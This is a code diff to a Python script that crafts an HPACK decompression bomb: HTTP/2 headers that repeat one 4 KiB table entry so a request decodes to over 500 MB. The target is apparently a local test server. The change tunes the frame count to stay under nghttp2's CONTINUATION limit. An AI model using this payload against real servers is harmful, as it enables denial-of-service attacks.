@@ -214,11 +214,15 @@ def literal(name_index, value):
 
 
 BOMB_ENTRY = hpack_int(0, 6, 0x40) + hpack_int(3, 7) + b"x-b" + hpack_int(4000, 7) + b"a" * 4000
-BLOCK_BYTES = 9 * 16384  # HEADERS and the 8 CONTINUATION frames nghttp2 accepts after it
+# HEADERS and 7 CONTINUATION frames: one fewer than the 8 nghttp2 accepts after a HEADERS frame,
+# because nghttp2 1.52 counts a CONTINUATION twice when its frame header arrives split over two
+# reads (as on a busy machine), and a block at the exact limit then ends the connection
+# (ENHANCE_YOUR_CALM).
+BLOCK_BYTES = 8 * 16384
 
 
 def bomb(stream_id, first):
-    """A /ping whose head repeats one 4 KiB table entry across 147 KiB: about 590 MB decoded."""
+    """A /ping whose head repeats one 4 KiB table entry across 128 KiB: over 500 MB decoded."""
     block = b"\x82\x86" + literal(4, b"/ping") + literal(1, b"127.0.0.1:47890")  # GET, http
     if first:
         block += BOMB_ENTRY  # enters the table as index 62
